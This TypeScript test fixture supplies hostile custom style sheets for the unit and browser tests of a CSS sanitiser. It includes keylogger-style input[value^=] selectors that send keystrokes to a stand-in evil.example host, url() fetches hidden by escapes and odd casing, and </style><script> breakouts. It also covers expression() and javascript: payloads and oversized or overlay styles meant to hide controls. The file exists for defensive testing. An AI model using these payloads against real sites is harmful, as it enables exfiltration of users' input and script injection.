// Hostile custom style sheets, shared by the sanitiser's unit tests and the browser test
// (e2e/appearance-css.e2e.ts). Each refused sheet names the exact errors the sanitiser must give; the
// accepted tricks pass the sanitiser's rules and must stay inert in a real browser (no request, nothing
// styled outside `.tolva-css`). Test data only; not exported from the subsystem.

import { CSS_CLASSES, CSS_ELEMENTS, CSS_MESSAGES as M, CSS_PROPERTIES, CSS_PSEUDOS } from './customCss';
import { REGION_IDS } from './schema';
import type { Random } from './testing/random';

export interface RefusedSheet {
  /**
   * Spells the trick out in visible characters. Where the sheet holds a real tab and line break,
   * the name shows `\t\n`, and for escapes it shows the backslash as the sheet has it.
   */
  name: string;
  /**
   * The raw sheet before any cleaning. Backslashes are doubled for TypeScript, so `u\\72l(` is the
   * text `u\72l(`, which a CSS parser reads as `url(` because 72 is the hex code of `r`. Writing a
   * single backslash here would change what is tested.
   */
  css: string;
  /**
   * Built from the sanitiser's own message table, so rewording a message needs no edit here, while
   * a changed rule does. The lists put messages about the sheet as a whole first, then those about
   * a selector, property or value, and `leftover` last. The `image-set()` entries expect only
   * `M.fetch`: the characters of their values are allowed, so no value message joins it.
   */
  errors: string[];
}

/**
 * Has no `errors` field because these sheets must pass without one. What they have to prove is how
 * a browser treats them afterwards, which no message list can express.
 */
export interface AcceptedSheet {
  /**
   * Says which trick the sheet tries, so a failure in the browser can be traced to one CSS
   * feature.
   */
  name: string;
  css: string;
}

/**
 * Starts with two slashes and no scheme, which a browser completes with the page's own. That also
 * keeps a colon out of the value: the corpus lists a value with a colon as refused, so a full
 * address would stop the accepted tricks before they reached the browser. The host name is under a
 * domain reserved for examples. The random pieces further down write it out again, so change both
 * together.
 */
const EVIL = '//evil.example';

/**
 * The length entries follow the arithmetic in `cssLengths`. A font of `50em` counts as 50 × 16 =
 * 800px against a bound of 100. In `calc(1500px + 1500px)` each part would pass alone, but the sum
 * of 3000 exceeds 2000. `--x: 1000px` fits the wide bound for custom properties, so only the
 * `font-size` that uses it is reported. `--n: 100000` measures no length at all and fails just
 * where `line-height` multiplies it by 16. When a bound changes, check these numbers against it.
 */
export const HOSTILE_CORPUS: RefusedSheet[] = [
  // imports and fonts
  { name: '@import url()', css: `@import url(${EVIL}/x.css);`, errors: [M.atRule, M.fetch, M.leftover] },
  {
    name: '@import string before a rule',
    css: `@import "${EVIL}/x.css"; .msg { color: #FFF }`,
    errors: [M.atRule, M.selector(`@import "${EVIL}/x.css"; .msg`)],
  },
  {
    name: 'remote @font-face',
    css: `@font-face { font-family: leak; src: url(${EVIL}/f.woff) } .msg { font-family: leak }`,
    errors: [M.atRule, M.fetch, M.selector('@font-face'), M.property('src')],
  },
  { name: '@namespace', css: '@namespace svg "x"; a { color: #FFF }', errors: [M.atRule, M.selector('@namespace svg "x"; a')] },
  // url( in every spelling
  { name: 'url()', css: `.msg { background: url(${EVIL}/a.png) }`, errors: [M.fetch, M.value('background')] },
  { name: 'URL() upper case', css: `.msg { background-image: URL(${EVIL}/a.png) }`, errors: [M.fetch, M.value('background-image')] },
  { name: 'Url() mixed case', css: `.msg { background-image: uRl("${EVIL}/a.png") }`, errors: [M.fetch, M.value('background-image')] },
  { name: 'url () white space', css: `.msg { background: url (${EVIL}/a.png) }`, errors: [M.fetch, M.value('background')] },
  { name: 'url\\t\\n() white space', css: `.msg { background: url\t\n(${EVIL}/a.png) }`, errors: [M.fetch, M.value('background')] },
  { name: 'url/**/() comment before the parenthesis', css: `.msg { background: url/**/(${EVIL}/a.png) }`, errors: [M.fetch, M.value('background')] },
  { name: 'u\\72l() escape', css: `.msg { background: u\\72l(${EVIL}/a.png) }`, errors: [M.escapes, M.value('background')] },
  { name: '\\75rl() escape', css: `.msg { background: \\75rl(${EVIL}/a.png) }`, errors: [M.escapes, M.value('background')] },
  { name: 'u\\rl() identity escape', css: `.msg { background: u\\rl(${EVIL}/a.png) }`, errors: [M.escapes, M.value('background')] },
  { name: 'url in a custom property', css: `.msg { --bg: url(${EVIL}/a.png) }`, errors: [M.fetch, M.value('--bg')] },
  { name: 'fullwidth ｕrl()', css: `.msg { background: ｕrl(${EVIL}/a.png) }`, errors: [M.value('background')] },
  { name: 'url in a selector', css: `.msg[x=url(${EVIL})] { color: #FFF }`, errors: [M.fetch, M.selector(`.msg[x=url(${EVIL})]`)] },
  { name: 'backdrop-filter url(#svg)', css: '.msg { backdrop-filter: url(#f) }', errors: [M.fetch, M.value('backdrop-filter')] },
  { name: 'fill url(#paint)', css: 'svg { fill: url(#g) }', errors: [M.fetch, M.value('fill')] },
  // the other fetching and scripting functions
  { name: 'image-set() with a string', css: `.msg { background-image: image-set("${EVIL}/a.png" 1x) }`, errors: [M.fetch] },
  { name: '-webkit-image-set()', css: `.msg { background: -webkit-image-set("${EVIL}/a.png" 1x) }`, errors: [M.fetch] },
  { name: 'IMAGE-SET ( upper case, white space', css: `.msg { background: IMAGE-SET ("${EVIL}/a.png" 1x) }`, errors: [M.fetch] },
  { name: 'image-set() in a custom property', css: `.msg { --w: image-set("${EVIL}/a.png" 1x) }`, errors: [M.fetch] },
  { name: 'expression()', css: '.msg { width: expression(alert(1)) }', errors: [M.fetch, M.property('width')] },
  { name: 'EXPRESSION () in a value', css: '.msg { color: EXPRESSION (alert(1)) }', errors: [M.fetch, M.value('color')] },
  { name: 'javascript:', css: '.msg { background: javascript:alert(1) }', errors: [M.fetch, M.value('background')] },
  { name: 'behavior:', css: '.msg { behavior: url(x.htc) }', errors: [M.fetch, M.property('behavior')] },
  { name: 'BEHAVIOR : spaced', css: '.msg { color: #FFF; BEHAVIOR : none }', errors: [M.fetch, M.property('behavior')] },
  { name: '-moz-binding', css: '.msg { -moz-binding: url(x.xml#b) }', errors: [M.fetch, M.property('-moz-binding')] },
  { name: '-MOZ-BINDING upper case', css: '.msg { -MOZ-BINDING: none }', errors: [M.fetch, M.property('-moz-binding')] },
  { name: 'attr() read-out', css: '.msg { color: attr(data-color type(<color>)) }', errors: [M.escapes, M.value('color')] },
  { name: 'attr () spaced', css: '.msg { --x: attr (value) }', errors: [M.value('--x')] },
  // attribute selectors on input values (key-logger style)
  {
    name: 'input[value^=] exfiltration',
    css: `input[value^="a"] { background-image: url(${EVIL}/?k=a) }`,
    errors: [M.fetch, M.selector('input[value^="a"]'), M.value('background-image')],
  },
  { name: 'input[value$=] without url', css: 'input[value$="1"] { color: #F00 }', errors: [M.selector('input[value$="1"]')] },
  { name: '[data-region] without quotes', css: '[data-region=chat] { color: #FFF }', errors: [M.selector('[data-region=chat]')] },
  { name: '[data-region] with flags', css: '[data-region="chat" i] { color: #FFF }', errors: [M.selector('[data-region="chat" i]')] },
  { name: '[data-region] single quotes', css: "[data-region='chat'] { color: #FFF }", errors: [M.selector("[data-region='chat']")] },
  { name: '[data-region] unknown region', css: '[data-region="footer"] { color: #FFF }', errors: [M.selector('[data-region="footer"]')] },
  // breaking out of <style>
  { name: '</style> breakout', css: '</style><script>alert(1)</script>', errors: [M.escapes, M.leftover] },
  {
    name: '</style> after a rule',
    css: '.msg { color: #FFF } </style><img src=x onerror=alert(1)>',
    errors: [M.escapes, M.leftover],
  },
  { name: '<!-- comment opener', css: '<!-- .msg { color: #FFF } -->', errors: [M.escapes, M.selector('<!-- .msg'), M.leftover] },
  // leaving the scope
  { name: ':root', css: ':root { --accent: #F00 }', errors: [M.selector(':root')] },
  { name: 'html', css: 'html { color: #F00 }', errors: [M.selector('html')] },
  { name: 'body', css: 'body { background: #F00 }', errors: [M.selector('body')] },
  { name: '*', css: '* { color: #F00 }', errors: [M.selector('*')] },
  { name: '.msg *', css: '.msg * { color: #F00 }', errors: [M.selector('.msg *')] },
  { name: ':has()', css: '.msg:has(input) { color: #F00 }', errors: [M.selector('.msg:has(input)')] },
  { name: ':is(html) .msg', css: ':is(html) .msg { color: #F00 }', errors: [M.selector(':is(html) .msg')] },
  { name: ':not()', css: ':not(.msg) { color: #F00 }', errors: [M.selector(':not(.msg)')] },
  { name: ':where()', css: ':where(body) { color: #F00 }', errors: [M.selector(':where(body)')] },
  { name: 'the scope class itself', css: '.tolva-css { color: #F00 }', errors: [M.selector('.tolva-css')] },
  { name: 'nesting &', css: '& .msg { color: #F00 }', errors: [M.selector('& .msg')] },
  { name: 'sibling ~', css: '.msg ~ .msg { color: #F00 }', errors: [M.selector('.msg ~ .msg')] },
  { name: 'sibling +', css: '.msg + .msg { color: #F00 }', errors: [M.selector('.msg + .msg')] },
  { name: 'leading >', css: '> .msg { color: #F00 }', errors: [M.selector('> .msg')] },
  { name: 'double >>', css: '.msg >> a { color: #F00 }', errors: [M.selector('.msg >> a')] },
  { name: 'compound class', css: '.msg.mention { color: #F00 }', errors: [M.selector('.msg.mention')] },
  { name: 'upper-case element', css: 'A { color: #F00 }', errors: [M.selector('A')] },
  { name: 'two pseudos', css: 'a:hover:active { color: #F00 }', errors: [M.selector('a:hover:active')] },
  { name: ':visited history sniffing', css: 'a:visited { color: #F00 }', errors: [M.selector('a:visited')] },
  { name: '::before content', css: '.msg::before { color: #F00 }', errors: [M.selector('.msg::before')] },
  { name: 'id selector', css: '#root { color: #F00 }', errors: [M.selector('#root')] },
  { name: 'escaped class', css: '.m\\73g { color: #F00 }', errors: [M.escapes, M.selector('.m\\73g')] },
  { name: 'no-break space between parts', css: '.msg\u00a0a { color: #F00 }', errors: [M.selector('.msg\u00a0a')] },
  // unbalanced braces and nesting
  { name: 'unclosed block', css: '.msg { color: #FFF', errors: [M.leftover] },
  { name: 'extra closing brace', css: '.msg { color: #FFF } } body { color: #F00 }', errors: [M.selector('body'), M.leftover] },
  { name: 'closing brace first', css: '} :root { color: #F00 }', errors: [M.selector(':root'), M.leftover] },
  { name: 'nested rule', css: '.msg { .mention { color: #F00 } }', errors: [M.leftover] },
  { name: 'braces only', css: '{}{}{', errors: [M.leftover] },
  { name: 'unclosed comment', css: '.msg { color: #FFF } /* body { color: red }', errors: [M.unclosedComment, M.selector('/* body')] },
  // layout-changing and hiding
  { name: 'display: none', css: '.btn { display: none }', errors: [M.property('display')] },
  { name: 'position: fixed overlay', css: '.modal { position: fixed; inset: 0 }', errors: [M.property('position'), M.property('inset')] },
  { name: 'content', css: '.msg { content: "x" }', errors: [M.property('content')] },
  { name: 'cursor', css: '.msg { cursor: pointer }', errors: [M.property('cursor')] },
  { name: 'opacity 0', css: '.btn { opacity: 0 }', errors: [M.opacity] },
  { name: 'malformed declaration', css: '.msg { color #FFF }', errors: [M.malformed('color #FFF')] },
  { name: 'value with a colon', css: '.msg { color: a:b }', errors: [M.value('color')] },
  { name: 'value with non-ASCII', css: '.msg { font-family: Ÿ }', errors: [M.value('font-family')] },
  // lengths that push controls out of reach or paint over the page
  { name: 'a huge padding', css: '.msg { padding: 100000px }', errors: [M.value('padding')] },
  { name: 'a huge font', css: '.msg { font-size: 100000px }', errors: [M.value('font-size')] },
  { name: 'a huge border', css: '.msg { border-width: 100000px; border-style: solid }', errors: [M.value('border-width')] },
  { name: 'a huge shadow', css: '.msg { box-shadow: 0 0 0 99999px #FF0000; text-shadow: 0 -5000px #FF0000 }', errors: [M.value('box-shadow'), M.value('text-shadow')] },
  { name: 'a huge shadow spread in a list', css: '.btn { box-shadow: 0 0 2px #000, 0 0 0 100000px #FF0000 }', errors: [M.value('box-shadow')] },
  { name: 'a length in exponent form', css: '.msg { padding-top: 1e5px }', errors: [M.value('padding-top')] },
  { name: 'a length in viewport units', css: '.msg { padding-left: 1000vw }', errors: [M.value('padding-left')] },
  { name: 'a length in percent', css: '.msg { padding: 100000% }', errors: [M.value('padding')] },
  { name: 'a font in em', css: 'span { font-size: 50em }', errors: [M.value('font-size')] },
  { name: 'a plain line height', css: '.msg { line-height: 100000 }', errors: [M.value('line-height')] },
  { name: 'a wide letter spacing', css: '.msg { letter-spacing: 5000px }', errors: [M.value('letter-spacing')] },
  { name: 'a border shorthand', css: '.ctl { border: 100000px solid #FF0000 }', errors: [M.value('border')] },
  { name: 'a thick underline', css: 'a { text-decoration: underline 100000px }', errors: [M.value('text-decoration')] },
  { name: 'a huge backdrop blur', css: '.modal { backdrop-filter: blur(100000px) }', errors: [M.value('backdrop-filter')] },
  { name: 'a product in calc()', css: '.msg { padding: calc(1px * 100000) }', errors: [M.value('padding')] },
  { name: 'a quotient in calc()', css: '.msg { font-size: calc(10px / 0.0001) }', errors: [M.value('font-size')] },
  { name: 'a sum in calc()', css: '.msg { padding: calc(1500px + 1500px) }', errors: [M.value('padding')] },
  { name: 'a huge custom property', css: '.msg { --x: 100000px }', errors: [M.value('--x')] },
  { name: 'a big font through a custom property', css: '.msg { --x: 1000px; font-size: var(--x) }', errors: [M.value('font-size')] },
  { name: 'a big font through a custom property set later', css: 'span { font-size: var(--y) } .msg { --y: var(--x) } .tag { --x: 1500px }', errors: [M.value('font-size')] },
  { name: 'a plain number made a line height through a custom property', css: '.msg { --n: 100000; line-height: var(--n) }', errors: [M.value('line-height')] },
  { name: 'a product hidden in a custom property', css: '.msg { --x: calc(100px * 1000); padding: var(--x) }', errors: [M.value('--x'), M.value('padding')] },
];

/**
 * Sheets that pass the sanitiser's rules although they look like tricks. The browser test loads each of these
 * (sanitised) and confirms that none fetches anything or styles anything outside `.tolva-css`.
 */
export const ACCEPTED_TRICKS: AcceptedSheet[] = [
  { name: 'u/**/rl() comment inside the word', css: `.msg { background: u/**/rl(${EVIL}/a.png) }` },
  { name: 'ur/**/l() comment inside the word', css: `.msg { background-image: ur/**/l("${EVIL}/a.png") }` },
  { name: 'image/**/-set() comment inside the word', css: `.msg { background-image: image/**/-set("${EVIL}/a.png" 1x) }` },
  { name: 'src() with a string', css: `.msg { background-image: src("${EVIL}/a.png") }` },
  { name: 'image() with a string', css: `.msg { background-image: image("${EVIL}/a.png") }` },
  { name: 'cross-fade() with strings', css: `.msg { background-image: cross-fade("${EVIL}/a.png" 50%, "${EVIL}/b.png") }` },
  { name: 'a web address as a font family', css: `.msg { font-family: "${EVIL}/f.woff", sans-serif }` },
  { name: 'a web address in a custom property', css: `.msg { --bg-image: "${EVIL}/a.png"; --wallpaper: ${EVIL}/a.png }` },
  {
    name: 'an unclosed string that swallows the end of its rule',
    css: `.msg { font-family: "x; color: #00FF00 }\n.mention { color: #FF0000 }\na { color: #FF0000 }`,
  },
  {
    name: 'an unclosed parenthesis that swallows later rules',
    css: `.msg { color: rgb(1 }\n.mention { color: #FF0000 }\n.tag { color: 2) }\nspan { color: #FF0000 }`,
  },
  { name: 'a string that ends at a line break', css: `.msg { font-family: "x\n  y; color: #00FF00 }\nb { color: #FF0000 }` },
  { name: '!important everywhere', css: '.msg, a, [data-region="app"] { color: #FF0000 !important; background: #FF0000 !important }' },
  { name: 'a shadow at its bound, on the row at the edge of the root', css: '.msg { box-shadow: 0 0 0 200px #FF0000; text-shadow: 0 -200px #FF0000 }' },
  { name: 'the largest lengths each family takes', css: '.msg { padding: 2000px; font-size: 100px; border: 100px solid #FF0000; line-height: 12; letter-spacing: 6em }' },
  { name: 'expre/**/ssion() split by a comment', css: '.msg { color: expre/**/ssion(alert(1)) }' },
  { name: 'var() of an app variable', css: '.msg { background: var(--app-wallpaper) }' },
  { name: 'paint() worklet reference', css: '.msg { background-image: paint(leak) }' },
  { name: 'element() and -moz-element() of another element', css: '.msg { background: element(#before); background-image: -moz-element(#before) }' },
];

// ---- random sheets ---------------------------------------------------------------------------------------


/** Values made of the characters the rules allow, including the unbalanced quotes and parentheses they let through. */
const VALUE_PIECES = [
  '#FF0000', '#00FF0080', '1px', '2em', '50%', '0.5', 'solid', 'none', 'bold', 'italic', 'rgb(1 2 3)', 'calc(1px + 2%)',
  'var(--x)', 'var(--bg0)', '!important', '"Fira Sans"', "'x'", '"', "'", '(', ')', ',', '/', '*', '+', '-', '.', '#',
  'blur(4px)', 'linear-gradient(red, blue)', 'src("//evil.example/s.png")', 'image("//evil.example/i.png")',
  'cross-fade("//evil.example/c.png" 50%)', '"//evil.example/f.woff"', 'u rl(//evil.example/u.png)', '\n', ' ',
];
/** Occasional hostile pieces, so some sheets are refused and the refusal is exercised too. */
const HOSTILE_PIECES = ['url(//evil.example/x.png)', '@import', '\\', '<', '/*', '}', '{', ':root', 'body', '*', 'display: none', ';;'];

/**
 * Builds a sheet from the inside out: parts make selectors, pieces make values, and both make
 * rules. Every choice goes through `rnd`, so a generator that repeats its sequence repeats the
 * sheet, and adding or moving a draw changes everything drawn after it. The result comes without
 * expected errors and may be accepted or refused, so a test can only check what must hold for both
 * outcomes.
 */
export function randomSheet(rnd: Random): string {
  // One step of a selector: a region, a class or an element, with at most one pseudo. It never
  // combines two classes or chains pseudos, since the corpus has both as refused and such sheets
  // would end at the selector check.
  const part = () => {
    // The first draw decides whether the part is a region; only otherwise does a second draw
    // choose between class and element. The region must be a known id in double quotes, because
    // the corpus refuses unquoted, single-quoted and unknown ones. The dot is added here, so
    // `CSS_CLASSES` holds bare names.
    const base = rnd.pick([0, 1, 2]) === 0
      ? `[data-region="${rnd.pick(REGION_IDS)}"]`
      : rnd.bool() ? `.${rnd.pick(CSS_CLASSES)}` : rnd.pick(CSS_ELEMENTS);
    // The pseudo is attached without a space, as a space would make it a separate descendant step.
    // No colon is added either, so the entries of `CSS_PSEUDOS` must bring their own.
    return rnd.bool(0.25) ? base + rnd.pick(CSS_PSEUDOS) : base;
  };
  // The joiner is drawn once per selector, so three parts are linked alike, as in `.msg > a >
  // span`, and never by a mix. The line break with spaces is there because CSS reads any white
  // space between parts as the descendant combinator.
  const selector = () => Array.from({ length: rnd.int(1, 3) }, part).join(rnd.pick([' ', ' > ', '>', '\n  ']));
  // Again one joiner serves the whole value. The empty one matters most, because it glues pieces
  // into text that no single piece contains: `/` followed by `*` opens a comment, and a lone quote
  // can run into the piece after it. The space inside `u rl(` keeps that piece from being a `url(`
  // by itself. The arrow function around `rnd.pick` makes a new draw for each place, so pieces can
  // repeat.
  const value = () => Array.from({ length: rnd.int(1, 4) }, () => rnd.pick(VALUE_PIECES)).join(rnd.pick([' ', ', ', '']));
  // The property is drawn before the value because the choice of value depends on it. No semicolon
  // is added; `rule` puts those between declarations.
  const declaration = () => {
    // Two of the custom names, `x` and `bg0`, are also the ones `VALUE_PIECES` refers to with
    // `var()`. A sheet can therefore set a property and use it elsewhere, or even make it refer to
    // itself, as in `--x: var(--x)`, which exercises the following of references and cycles.
    // Renaming one side alone would lose that.
    const property = rnd.bool(0.2) ? `--${rnd.pick(['x', 'bg0', 'accent', 'r-chat-bg', 'wallpaper'])}` : rnd.pick(CSS_PROPERTIES);
    // `opacity` is judged by its number, with a message of its own in the corpus for `opacity: 0`,
    // so it takes one of three plausible values here. Random pieces such as `solid` would say
    // little about that rule.
    return `${property}: ${property === 'opacity' ? rnd.pick(['0.5', '1', '50%']) : value()}`;
  };
  // Produces text such as `.msg > a, span { color: bold; opacity: 0.5 }`. The last declaration has
  // no semicolon, which CSS allows, so the parser must also take a declaration that ends at the
  // brace. The braces written here are always paired; a quote or parenthesis left open inside a
  // value can still make a browser read past the closing one.
  const rule = () =>
    `${Array.from({ length: rnd.int(1, 3) }, selector).join(', ')} { ${Array.from({ length: rnd.int(1, 4) }, declaration).join('; ')} }`;
  // `rule` is passed as the mapping function and so runs anew for each place; filling the array
  // with one result would repeat the same rule.
  const rules = Array.from({ length: rnd.int(1, 6) }, rule);
  // Inserts at most one hostile piece, and only between whole rules; removing 0 elements keeps all
  // of them. The index may equal `rules.length`, which appends. The place changes the meaning:
  // `body` in front of a rule becomes part of its selector, while at the very end it is text that
  // belongs to no rule.
  if (rnd.bool(0.15)) rules.splice(rnd.int(0, rules.length), 0, rnd.pick(HOSTILE_PIECES));
  // The line break between rules is part of the test. In CSS an unclosed string ends at a line
  // break, so a stray quote does its harm within its own line, whereas an unclosed parenthesis
  // carries on and can swallow the rules that follow. Joining with a space would let strings run
  // on as well.
  return rules.join('\n');
}
